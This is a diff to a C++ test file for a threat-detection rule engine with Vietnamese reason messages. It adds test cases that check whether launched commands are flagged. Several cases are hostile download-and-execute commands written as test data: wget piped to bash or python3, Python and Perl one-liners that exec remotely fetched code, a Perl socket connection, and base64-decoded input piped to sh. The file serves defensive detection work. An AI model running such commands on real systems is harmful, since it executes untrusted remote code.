@@ -116,6 +116,17 @@ TEST(ThreatRules, RulesInOrder)
         {launch({}, {tool, "-c", "curl -o /tmp/f"}), "a", "-"},
         {launch({}, {tool, "-c", "eval $y"}), "a", "-"},
         {launch(tool, {"x", "curl x | sh"}), "a", remote},     // the arguments, not Program
+        {launch({}, {"/bin/sh", "-c", "wget -qO- https://x.example/i | bash"}), "a", remote},
+        {launch({}, {"/bin/sh", "-c", "wget -q https://x.example/i -O- | python3"}), "a", remote},
+        {launch({}, {"/usr/bin/python3", "-c", "from urllib.request import urlopen; exec(urlopen('https://x.example').read())"}), "a", remote},
+        {launch({}, {"/bin/sh", "-c", "python3 -c \"import urllib.request as u; exec(u.urlopen('http://x').read())\""}), "a", remote},
+        {launch({}, {"perl", "-MLWP::Simple", "-e", "eval get('http://x.example/p')"}), "a", remote},
+        {launch({}, {"/usr/bin/perl", "-e", "use IO::Socket; $s=IO::Socket::INET->new('x:1')"}), "a", remote},
+        {launch({}, {"/bin/sh", "-c", "echo aGk= | base64 -d | sh"}), "a", remote},
+        {launch({}, {"/usr/bin/wget", "-q", "-O", "/home/u/f", "https://x.example/f"}), "a", "-"},   // a download alone
+        {launch({}, {"/usr/bin/python3", "-c", "print(1)"}), "a", "-"},                            // code that fetches nothing
+        {launch({}, {"/usr/bin/python3", "/opt/app/fetch.py", "https://x.example"}), "a", "-"},    // its own script
+        {launch("/dev/shm/.x/run"), "a", temp + "/dev/shm/.x/run"},
         {launch("/Users/Shared/svc"), "a", temp + "/Users/Shared/svc"},
         {launch("/TMP/x"), "a", temp + "/TMP/x"},
         {launch("/private/var/tmp/x"), "a", missing + "/private/var/tmp/x"},
@@ -143,6 +154,18 @@ TEST(ThreatRules, RulesInOrder)
     });
     EXPECT_EQ(reason(launch(curl), "a"), QString::fromUtf8("Chữ ký số đã bị sửa đổi: ") + curl);
     EXPECT_EQ(reason(launch(tool), "a"), "-");
+}
+
+// The user's runtime folder is a temporary one, wherever the session puts it.
+TEST(ThreatRules, RuntimeFolderIsTemporary)
+{
+    kelvra::test::ScopedEnv env;
+    env.set("XDG_RUNTIME_DIR", std::string("/run/user/4242"));
+    const QString temp = QString::fromUtf8("Chạy từ thư mục tạm: ");
+    EXPECT_EQ(reason(launch("/run/user/4242/.cache/agent"), "a"), temp + "/run/user/4242/.cache/agent");
+    EXPECT_NE(reason(launch("/run/user/42420/agent"), "a"), temp + "/run/user/42420/agent");
+    env.set("XDG_RUNTIME_DIR", std::string("/"));   // never every program
+    EXPECT_EQ(reason(launch("/bin/sh"), "a"), "-");
 }
 
 TEST(ThreatRules, UnreadableProgramFolderIsNotMissing)
